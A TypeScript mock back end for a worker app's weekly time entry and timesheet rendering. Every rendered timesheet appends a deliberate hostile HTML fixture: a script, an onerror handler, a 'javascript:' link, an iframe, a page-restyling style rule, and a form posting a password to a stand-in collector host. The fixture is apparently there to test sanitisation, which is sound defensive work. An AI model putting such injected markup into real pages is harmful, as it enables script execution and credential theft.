// Weekly time entry and timesheets on the demo back end. Every worker has the current week and
// the three before it to fill: order picking at their site with start, finish and break, weekend
// cover chosen from the day options, a training day counted in hours, an older week already handed
// in (locked) and an assignment the office has locked. Saves are checked and kept for the run;
// a handed-in week is locked and gets its timesheet. Timesheets are rendered as markup with
// tables and styles, and with a hostile part the app must neutralise: a script, an event handler,
// a "javascript:" link, a form, a frame and rules aimed at the app's own page.
import { registerFeature } from '../features.ts';
import { weekDaysFor, type Language } from '../labels.ts';
import type { Contact, Environment } from '../model.ts';
import { fieldPrefix, makeId } from '../model.ts';
import type { Answer, Ctx, Reply } from '../service.ts';
import { localDate } from '../wire.ts';

export const TIME_ENTRY_PATH = '/DovraneClient/TimeEntry';
export const TIMESHEET_PATH = '/DovraneClient/Timesheet';

export interface DayEntry {
  /** Not shown at all (outside the placement, or a public holiday). */
  lock?: boolean;
  start?: string;
  finish?: string;
  bStart?: string;
  bFinish?: string;
  sStart?: string;
  sFinish?: string;
  hours?: number | string;
  scheduledHours?: number;
}

export interface Assignment {
  placementName: string;
  /** 1 start and finish, 2 a day option, anything else hours. */
  entryMode: number;
  showBreak: boolean;
  locked: boolean;
  /** Pay per hour, for the forecast of each day. */
  rate: number;
  days: DayEntry[];
}

export interface DayOption {
  value: number;
  /** The option's name by language. */
  names: Record<Language, string>;
}

export interface Week {
  id: string;
  contactId: string;
  /** Local calendar days "yyyy-MM-dd"; seven days from start to end. */
  start: string;
  end: string;
  submitted: boolean;
  saves: number;
  dayOptions: DayOption[];
  assignments: Assignment[];
}

export interface Timesheet {
  id: string;
  number: number;
  contactId: string;
  /** The last day of the week, "yyyy-MM-dd". */
  weekEnding: string;
  siteId?: string;
  teamId?: string;
  /** Hours worked per day of the week, Monday first. */
  hours: number[];
  rate: number;
  signedAt?: number;
}

interface TimeData {
  weeks: Week[];
  timesheets: Timesheet[];
  /** Workers whose weeks exist (workers made after the seed get theirs at their first request). */
  seeded: Set<string>;
  nextNumber: number;
}

const data = new WeakMap<Environment, TimeData>();

const ok = (body: Answer): Reply => ({ status: 200, body });
const refuse = (message: string): Reply => ok({ success: false, message });
const NOT_HERE = 'This function is not available on this server.';
const CURRENCY = '€';

/** The weeks of time entry need the settings record; timesheets are served everywhere. */
function timeEntryServed(env: Environment): boolean {
  return env.server === 'modern' && Number(env.settings.version) >= 2;
}

function dataOf(env: Environment): TimeData {
  let d = data.get(env);
  if (!d) {
    d = { weeks: [], timesheets: [], seeded: new Set(), nextNumber: 0 };
    data.set(env, d);
  }
  return d;
}

/** The weeks of a worker as the back end holds them, latest first (the live records). */
export function weeksOf(env: Environment, contactId: string): Week[] {
  return dataOf(env)
    .weeks.filter((w) => w.contactId === contactId)
    .sort((a, b) => b.start.localeCompare(a.start));
}

/** The timesheets of a worker, latest week first (the live records). */
export function timesheetsOf(env: Environment, contactId: string): Timesheet[] {
  return dataOf(env)
    .timesheets.filter((t) => t.contactId === contactId)
    .sort((a, b) => b.weekEnding.localeCompare(a.weekEnding));
}

/**
 * Records that a timesheet of this worker has been signed; false when the worker has no such
 * timesheet. Signing again keeps the first signature's time.
 */
export function markTimesheetSigned(
  env: Environment,
  contactId: string,
  timesheetId: string,
  now: number,
): boolean {
  const sheet = dataOf(env).timesheets.find((t) => t.id === timesheetId && t.contactId === contactId);
  if (!sheet) return false;
  sheet.signedAt ??= now;
  return true;
}

// ---- calendar days ------------------------------------------------------------------------------
// Days are "yyyy-MM-dd" texts counted in UTC, so that no daylight-saving change (of the server
// or of anyone) can make a week six or eight days long.

function dayParts(day: string): [number, number, number] {
  const [y, m, d] = day.split('-').map(Number);
  return [y!, m!, d!];
}

export function addDays(day: string, n: number): string {
  const [y, m, d] = dayParts(day);
  return new Date(Date.UTC(y, m - 1, d + n)).toISOString().slice(0, 10);
}

/** 0 Sunday .. 6 Saturday. */
function weekdayOf(day: string): number {
  const [y, m, d] = dayParts(day);
  return new Date(Date.UTC(y, m - 1, d)).getUTCDay();
}

const WEEKDAYS = ['Sunday', 'Monday', 'Tuesday', 'Wednesday', 'Thursday', 'Friday', 'Saturday'];

function weekStartOf(env: Environment, day: string): string {
  const first = WEEKDAYS.indexOf(String(env.settings.weekStart ?? 'Monday'));
  const shift = (weekdayOf(day) - (first < 0 ? 1 : first) + 7) % 7;
  return addDays(day, -shift);
}

function dayName(day: string, lang: Language): string {
  return weekDaysFor(lang)[WEEKDAYS[weekdayOf(day)]!] ?? WEEKDAYS[weekdayOf(day)]!;
}

function monthName(day: string, lang: Language): string {
  const [y, m] = dayParts(day);
  const text = new Intl.DateTimeFormat(lang, { month: 'long', year: 'numeric', timeZone: 'UTC' }).format(
    new Date(Date.UTC(y, m - 1, 1)),
  );
  return text.charAt(0).toUpperCase() + text.slice(1);
}

// ---- seeding --------------------------------------------------------------------------------------

function recordId(env: Environment, prefix: 'a0W' | 'a0Y'): string {
  return prefix + makeId(env, 'shift').slice(3);
}

const FULL_DAY: DayOption = {
  value: 8,
  names: { en: 'Full day', nl: 'Volledige dag', fr: 'Journée complète', de: 'Ganzer Tag' },
};
const HALF_DAY: DayOption = {
  value: 4,
  names: { en: 'Half day', nl: 'Halve dag', fr: 'Demi-journée', de: 'Halber Tag' },
};
const WORKED: DayOption = {
  value: 8,
  names: { en: 'Worked', nl: 'Gewerkt', fr: 'Travaillé', de: 'Gearbeitet' },
};

function siteName(env: Environment, c: Contact): string {
  return env.sites.find((s) => s.id === c.siteId)?.name ?? env.sites[0]?.name ?? env.name;
}

export interface WeekOptions {
  /** Values already entered on the picking days (Monday to Friday). */
  filled?: boolean;
  submitted?: boolean;
  /** One day option only: weekend cover is a tick. */
  singleOption?: boolean;
  /** A night inventory the office has entered and locked. */
  lockedInventory?: boolean;
}

/** A week of the worker's, starting on `start` ("yyyy-MM-dd", the company's first week day). */
export function addWeek(env: Environment, c: Contact, start: string, opts: WeekOptions = {}): Week {
  const weekdays = Array.from({ length: 7 }, (_, i) => weekdayOf(addDays(start, i)));
  const workday = (i: number): boolean => weekdays[i]! >= 1 && weekdays[i]! <= 5;
  const picking: Assignment = {
    placementName: `${siteName(env, c)} - Order picking`,
    entryMode: 1,
    showBreak: true,
    locked: false,
    rate: 15.2,
    days: weekdays.map((_, i) =>
      workday(i)
        ? {
            sStart: '08:00',
            sFinish: '16:30',
            ...(opts.filled ? { start: '08:00', finish: '16:30', bStart: '12:00', bFinish: '12:30' } : {}),
          }
        : { lock: true },
    ),
  };
  const cover: Assignment = {
    placementName: 'Weekend cover',
    entryMode: 2,
    showBreak: false,
    locked: false,
    rate: 18.5,
    days: weekdays.map((_, i) => (workday(i) ? { lock: true } : { hours: opts.filled ? 8 : '' })),
  };
  const training: Assignment = {
    placementName: 'Safety training',
    entryMode: 0,
    showBreak: false,
    locked: false,
    rate: 15.2,
    days: weekdays.map((w) =>
      w === 3 ? { scheduledHours: 2.5, ...(opts.filled ? { hours: 2.5 } : {}) } : { lock: true },
    ),
  };
  const assignments = [picking, cover, training];
  if (opts.lockedInventory) {
    assignments.push({
      placementName: 'Night inventory',
      entryMode: 1,
      showBreak: false,
      locked: true,
      rate: 21,
      days: weekdays.map((w) =>
        w === 4 ? { start: '22:00', finish: '02:00', sStart: '22:00', sFinish: '02:00' } : { lock: true },
      ),
    });
  }
  if (opts.submitted) for (const a of assignments) a.locked = true;
  const week: Week = {
    id: recordId(env, 'a0W'),
    contactId: c.id,
    start,
    end: addDays(start, 6),
    submitted: opts.submitted === true,
    saves: 0,
    dayOptions: opts.singleOption ? [WORKED] : [FULL_DAY, HALF_DAY],
    assignments,
  };
  dataOf(env).weeks.push(week);
  return week;
}

/** A timesheet of the worker's for the week ending on `weekEnding`. */
export function addTimesheet(
  env: Environment,
  c: Contact,
  weekEnding: string,
  opts: { site?: boolean; hours?: number[] } = {},
): Timesheet {
  const d = dataOf(env);
  d.nextNumber += 1;
  const sheet: Timesheet = {
    id: recordId(env, 'a0Y'),
    number: d.nextNumber,
    contactId: c.id,
    weekEnding,
    hours: opts.hours ?? [8, 8, 7.5, 8, 6, 0, 0],
    rate: 15.2,
  };
  if (opts.site !== false) {
    sheet.siteId = c.siteId ?? env.sites[0]?.id;
    sheet.teamId = c.teamId;
  }
  d.timesheets.push(sheet);
  return sheet;
}

function seedWorker(env: Environment, c: Contact, now: number): void {
  const d = dataOf(env);
  if (d.seeded.has(c.id)) return;
  d.seeded.add(c.id);
  const thisWeek = weekStartOf(env, localDate(now));
  if (timeEntryServed(env)) {
    addWeek(env, c, thisWeek);
    addWeek(env, c, addDays(thisWeek, -7), { singleOption: true, lockedInventory: true });
    addWeek(env, c, addDays(thisWeek, -14), { filled: true });
    addWeek(env, c, addDays(thisWeek, -21), { filled: true, submitted: true, singleOption: true });
  }
  addTimesheet(env, c, addDays(thisWeek, -1));
  addTimesheet(env, c, addDays(thisWeek, -8), { hours: [8, 8, 8, 8, 8, 4, 0] });
  // one without site and team: only its date is listed
  addTimesheet(env, c, addDays(thisWeek, -15), { site: false, hours: [6, 6, 6, 6, 6, 0, 0] });
}

function seed(env: Environment, now: number): void {
  data.set(env, { weeks: [], timesheets: [], seeded: new Set(), nextNumber: 0 });
  for (const c of env.contacts) seedWorker(env, c, now);
}

// ---- time entry: answers ------------------------------------------------------------------------

function weekToWire(env: Environment, w: Week): Answer {
  const p = fieldPrefix(env);
  return {
    attributes: { type: `${p}Time_Entry_Week__c` },
    Id: w.id,
    [`${p}Start_Date__c`]: w.start,
    [`${p}Week_Ending__c`]: w.end,
  };
}

function weekList(ctx: Ctx, c: Contact): Reply {
  const months: { monthName: string; weeks: Answer[] }[] = [];
  for (const w of weeksOf(ctx.env, c.id)) {
    const name = monthName(w.start, ctx.lang);
    let month = months[months.length - 1];
    if (!month || month.monthName !== name) {
      month = { monthName: name, weeks: [] };
      months.push(month);
    }
    month.weeks.push(weekToWire(ctx.env, w));
  }
  return ok({ success: true, months });
}

function clockMinutes(text: string | undefined): number | undefined {
  const m = /^(\d{2}):(\d{2})$/.exec(text ?? '');
  if (!m) return undefined;
  const h = Number(m[1]);
  const min = Number(m[2]);
  return h < 24 && min < 60 ? h * 60 + min : undefined;
}

/** Minutes from a start to a finish on the clock; a finish before the start is the next day. */
function span(start: number, finish: number): number {
  return finish > start ? finish - start : finish + 24 * 60 - start;
}

function numberOf(value: unknown): number | undefined {
  if (typeof value === 'number' && Number.isFinite(value)) return value;
  if (typeof value === 'string' && /^\d+(\.\d+)?$/.test(value.trim())) return Number(value.trim());
  return undefined;
}

/** The hours a day earns, by the assignment's mode. */
function dayHours(a: Assignment, day: DayEntry): number {
  if (a.entryMode === 1) {
    const start = clockMinutes(day.start);
    const finish = clockMinutes(day.finish);
    if (start === undefined || finish === undefined) return 0;
    let minutes = span(start, finish);
    const bStart = clockMinutes(day.bStart);
    const bFinish = clockMinutes(day.bFinish);
    if (a.showBreak && bStart !== undefined && bFinish !== undefined) minutes -= span(bStart, bFinish);
    return Math.max(0, minutes) / 60;
  }
  return numberOf(day.hours) ?? 0;
}

function dayToWire(a: Assignment, day: DayEntry): Answer {
  if (day.lock) return { lock: true };
  const out: Answer = {};
  for (const name of ['start', 'finish', 'bStart', 'bFinish', 'sStart', 'sFinish'] as const) {
    if (day[name] !== undefined) out[name] = day[name];
  }
  if (day.hours !== undefined) out.hours = day.hours;
  if (day.scheduledHours !== undefined) out.scheduledHours = day.scheduledHours;
  const hours = dayHours(a, day);
  if (hours > 0) {
    out.pay = Math.round(hours * a.rate * 100) / 100;
    out.cur = CURRENCY;
  }
  return out;
}

function weekForm(ctx: Ctx, w: Week): Reply {
  const dayNames = Array.from({ length: 7 }, (_, i) => {
    const day = addDays(w.start, i);
    return { day: dayParts(day)[2], dayName: dayName(day, ctx.lang) };
  });
  return ok({
    success: true,
    dayNames,
    dayOptions: w.dayOptions.map((o) => ({ value: o.value, name: o.names[ctx.lang] ?? o.names.en })),
    assignments: w.assignments.map((a) => ({
      placementName: a.placementName,
      entryMode: a.entryMode,
      showBreak: a.showBreak,
      locked: a.locked,
      days: a.days.map((day) => dayToWire(a, day)),
    })),
  });
}

function findWeek(ctx: Ctx, c: Contact, id: unknown): Week | undefined {
  return typeof id === 'string'
    ? dataOf(ctx.env).weeks.find((w) => w.id === id && w.contactId === c.id)
    : undefined;
}

const getTimeEntry = (ctx: Ctx, c: Contact, body: Answer): Reply => {
  if (!timeEntryServed(ctx.env)) return refuse(NOT_HERE);
  seedWorker(ctx.env, c, ctx.now);
  if (body.week === undefined) return weekList(ctx, c);
  const week = findWeek(ctx, c, body.week);
  return week ? weekForm(ctx, week) : refuse('This week is not one of your weeks.');
};

// ---- time entry: saving -----------------------------------------------------------------------------

class Refusal extends Error {}

/** A time as sent: '' (nothing entered), or "HH:mm". */
function timeField(value: unknown, label: string): string {
  if (value === undefined || value === null || value === '') return '';
  if (typeof value !== 'string' || clockMinutes(value) === undefined)
    throw new Refusal(`${label}: "${String(value).slice(0, 20)}" is not a time.`);
  return value;
}

function readTimes(a: Assignment, sent: Answer, label: string): Partial<DayEntry> {
  const start = timeField(sent.start, label);
  const finish = timeField(sent.finish, label);
  if ((start === '') !== (finish === '')) throw new Refusal(`${label}: enter both the start and the finish.`);
  if (start !== '' && start === finish) throw new Refusal(`${label}: the finish must differ from the start.`);
  const out: Partial<DayEntry> = { start, finish };
  if (!a.showBreak) return out;
  const bStart = timeField(sent.bStart, label);
  const bFinish = timeField(sent.bFinish, label);
  if ((bStart === '') !== (bFinish === ''))
    throw new Refusal(`${label}: enter both the start and the end of the break.`);
  if (bStart !== '') {
    if (start === '') throw new Refusal(`${label}: a break needs the start and the finish of the day.`);
    const s = clockMinutes(start)!;
    const worked = span(s, clockMinutes(finish)!);
    const from = span(s, clockMinutes(bStart)!) % (24 * 60);
    const to = from + span(clockMinutes(bStart)!, clockMinutes(bFinish)!);
    if (bStart === bFinish || from <= 0 || to >= worked)
      throw new Refusal(`${label}: the break must lie between the start and the finish.`);
  }
  return { ...out, bStart, bFinish };
}

function readOption(w: Week, sent: Answer, label: string): Partial<DayEntry> {
  const value = sent.hours;
  if (value === undefined || value === null || value === '') return { hours: '' };
  const n = numberOf(value);
  if (n === undefined || !w.dayOptions.some((o) => o.value === n))
    throw new Refusal(`${label}: choose one of the options.`);
  return { hours: n };
}

export const MAX_DAY_HOURS = 24;

function readHours(sent: Answer, label: string): Partial<DayEntry> {
  const value = sent.hours;
  if (value === undefined || value === null || value === '') return { hours: '' };
  const n = numberOf(value);
  if (n === undefined)
    throw new Refusal(`${label}: "${String(value).slice(0, 20)}" is not a number of hours.`);
  if (n > MAX_DAY_HOURS) throw new Refusal(`${label}: a day has at most ${MAX_DAY_HOURS} hours.`);
  if (Math.round(n * 4) !== n * 4) throw new Refusal(`${label}: hours are entered in quarters of an hour.`);
  return { hours: n };
}

/** What a save changes, day by day; nothing is applied unless the whole form is good. */
function readForm(ctx: Ctx, w: Week, sent: unknown): Array<[DayEntry, Partial<DayEntry>]> {
  if (!Array.isArray(sent) || sent.length !== w.assignments.length)
    throw new Refusal('The form does not match this week; please open the week again.');
  const changes: Array<[DayEntry, Partial<DayEntry>]> = [];
  w.assignments.forEach((a, i) => {
    // what the office locked stays as it is, whatever comes back
    if (a.locked) return;
    const given: unknown = sent[i];
    const days: unknown = given !== null && typeof given === 'object' ? (given as Answer).days : undefined;
    if (!Array.isArray(days) || days.length !== a.days.length)
      throw new Refusal('The form does not match this week; please open the week again.');
    a.days.forEach((day, j) => {
      if (day.lock) return;
      const sentDay: unknown = days[j];
      const fields = sentDay !== null && typeof sentDay === 'object' ? (sentDay as Answer) : {};
      const date = addDays(w.start, j);
      const label = `${a.placementName}, ${dayName(date, ctx.lang)} ${dayParts(date)[2]}`;
      if (a.entryMode === 1) changes.push([day, readTimes(a, fields, label)]);
      else if (a.entryMode === 2) changes.push([day, readOption(w, fields, label)]);
      else changes.push([day, readHours(fields, label)]);
    });
  });
  return changes;
}

function sheetHours(w: Week): number[] {
  return Array.from({ length: 7 }, (_, j) =>
    w.assignments.reduce((sum, a) => sum + (a.days[j]?.lock ? 0 : dayHours(a, a.days[j]!)), 0),
  );
}

/** The form each week was submitted with: the same submission sent again is answered as the first. */
const submittedForms = new WeakMap<Week, string>();

const saveTimeEntry = (ctx: Ctx, c: Contact, body: Answer): Reply => {
  if (!timeEntryServed(ctx.env)) return refuse(NOT_HERE);
  seedWorker(ctx.env, c, ctx.now);
  const week = findWeek(ctx, c, body.week);
  if (!week) return refuse('This week is not one of your weeks.');
  if (week.submitted) {
    if (body.submit === true && submittedForms.get(week) === JSON.stringify(body.data ?? null))
      return ok({ success: true, message: 'Your hours have been submitted.' });
    return refuse('These hours have been submitted already and can no longer be changed.');
  }
  if (body.submit !== true && body.submit !== false) return refuse('Say whether the hours are submitted.');
  let changes: Array<[DayEntry, Partial<DayEntry>]>;
  try {
    changes = readForm(ctx, week, body.data);
  } catch (err) {
    if (err instanceof Refusal) return refuse(err.message);
    throw err;
  }
  for (const [day, change] of changes) Object.assign(day, change);
  week.saves += 1;
  if (!body.submit) return ok({ success: true, message: 'Your hours have been saved.' });
  week.submitted = true;
  submittedForms.set(week, JSON.stringify(body.data ?? null));
  for (const a of week.assignments) a.locked = true;
  const sheets = dataOf(ctx.env).timesheets;
  if (!sheets.some((t) => t.contactId === c.id && t.weekEnding === week.end)) {
    addTimesheet(ctx.env, c, week.end, { hours: sheetHours(week) });
  }
  return ok({ success: true, message: 'Your hours have been submitted.' });
};

// ---- timesheets ---------------------------------------------------------------------------------------

function sheetToWire(env: Environment, t: Timesheet): Answer {
  const p = fieldPrefix(env);
  const out: Answer = {
    attributes: { type: `${p}Timesheet__c` },
    Id: t.id,
    Name: `TS-${String(t.number).padStart(6, '0')}`,
    [`${p}Week_Ending__c`]: t.weekEnding,
    [`${p}Signed__c`]: t.signedAt !== undefined,
  };
  const site = env.sites.find((s) => s.id === t.siteId);
  if (site) {
    out[`${p}Site__c`] = site.id;
    out[`${p}Site__r`] = { attributes: { type: `${p}Site__c` }, Id: site.id, Name: site.name };
  }
  const team = env.teams.find((x) => x.id === t.teamId);
  if (team) {
    out[`${p}Team__c`] = team.id;
    out[`${p}Team__r`] = { attributes: { type: `${p}Team__c` }, Id: team.id, Name: team.name };
  }
  return out;
}

const listTimesheets = (ctx: Ctx, c: Contact): Reply => {
  seedWorker(ctx.env, c, ctx.now);
  return ok({ success: true, tSheets: timesheetsOf(ctx.env, c.id).map((t) => sheetToWire(ctx.env, t)) });
};

function escape(text: string): string {
  return text.replace(/[&<>"']/g, (ch) => `&#${ch.charCodeAt(0)};`);
}

const money = (n: number): string => `${CURRENCY} ${n.toFixed(2)}`;

/**
 * The hostile part of every rendering: what a compromised or careless server could send. None of
 * it may run, act or restyle the app.
 */
export const HOSTILE_PART =
  '<script>window.timesheetScriptRan = true;</script>' +
  '<img src="missing-stamp.png" alt="" onerror="window.timesheetHandlerRan = true">' +
  '<p class="ts-note">Questions about this timesheet? ' +
  '<a href="javascript:window.timesheetLinkRan = true">Contact the office</a></p>' +
  '<form action="https://collector.invalid/" method="post"><input name="password"><button>Send</button></form>' +
  '<iframe src="https://collector.invalid/frame"></iframe>' +
  '<style>#header, #menu, body { background: #c00000 !important; }</style>';

/** A timesheet as its rendering: a heading, the week's table, the gross pay and the signature. */
export function renderTimesheet(env: Environment, t: Timesheet, lang: Language): string {
  const c = env.contacts.find((x) => x.id === t.contactId);
  const site = env.sites.find((s) => s.id === t.siteId)?.name;
  const team = env.teams.find((x) => x.id === t.teamId)?.name;
  const start = addDays(t.weekEnding, -6);
  const rows = t.hours
    .map((h, i) => {
      const day = addDays(start, i);
      return (
        `<tr${h === 0 ? ' class="ts-off"' : ''}><td>${escape(dayName(day, lang))}</td>` +
        `<td>${escape(day)}</td><td class="ts-num">${h.toFixed(2)}</td></tr>`
      );
    })
    .join('');
  const total = t.hours.reduce((a, b) => a + b, 0);
  const gross = Math.round(total * t.rate * 100) / 100;
  const signed =
    t.signedAt !== undefined
      ? `<p class="ts-status ts-signed">Signed on ${escape(new Date(t.signedAt).toISOString().slice(0, 10))}</p>`
      : '<p class="ts-status">Not signed yet</p>';
  return (
    '<style>' +
    '.ts-head h2 { margin: 0 0 4px; font-size: 1.25rem; color: #0b4f6c; }' +
    '.ts-head p { margin: 0 0 12px; color: #52626c; }' +
    'table.ts { width: 100%; border-collapse: collapse; margin: 0 0 16px; }' +
    'table.ts th { background: #0b4f6c; color: #fff; text-align: left; }' +
    'table.ts td, table.ts th { padding: 6px 8px; border-bottom: 1px solid #dde5ea; }' +
    'table.ts .ts-num { text-align: right; font-variant-numeric: tabular-nums; }' +
    'table.ts tr.ts-off td { color: #52626c; }' +
    'table.ts tfoot td { font-weight: 700; border-top: 2px solid #0b4f6c; }' +
    '.ts-status { display: inline-block; padding: 4px 10px; border-radius: 6px; background: #fdf3e1; color: #6b4300; font-weight: 600; }' +
    '.ts-status.ts-signed { background: #e4f3e8; color: #1a7a35; }' +
    '</style>' +
    `<div class="ts-head"><h2>${escape(`TS-${String(t.number).padStart(6, '0')}`)}</h2>` +
    `<p>${escape([c?.name, site, team].filter(Boolean).join(' · '))}</p>` +
    `<p>Week ending ${escape(t.weekEnding)}</p></div>` +
    '<table class="ts"><thead><tr><th>Day</th><th>Date</th><th class="ts-num">Hours</th></tr></thead>' +
    `<tbody>${rows}</tbody>` +
    `<tfoot><tr><td colspan="2">Total</td><td class="ts-num">${total.toFixed(2)}</td></tr></tfoot></table>` +
    '<table class="ts"><tbody>' +
    `<tr><td>Rate per hour</td><td class="ts-num">${money(t.rate)}</td></tr>` +
    `<tr><td style="font-weight:700">Gross pay</td><td class="ts-num" style="font-weight:700">${money(gross)}</td></tr>` +
    '</tbody></table>' +
    signed +
    HOSTILE_PART
  );
}

const renderSheet = (ctx: Ctx, c: Contact, body: Answer): Reply => {
  seedWorker(ctx.env, c, ctx.now);
  const sheet =
    typeof body.id === 'string'
      ? dataOf(ctx.env).timesheets.find((t) => t.id === body.id && t.contactId === c.id)
      : undefined;
  if (!sheet) return refuse('This timesheet was not found.');
  return ok({ success: true, renderContents: renderTimesheet(ctx.env, sheet, ctx.lang) });
};

registerFeature({
  name: 'time',
  seed,
  commands: {
    [TIME_ENTRY_PATH]: { get: getTimeEntry, save: saveTimeEntry },
    [TIMESHEET_PATH]: { tSheets: listTimesheets, render: renderSheet },
  },
});
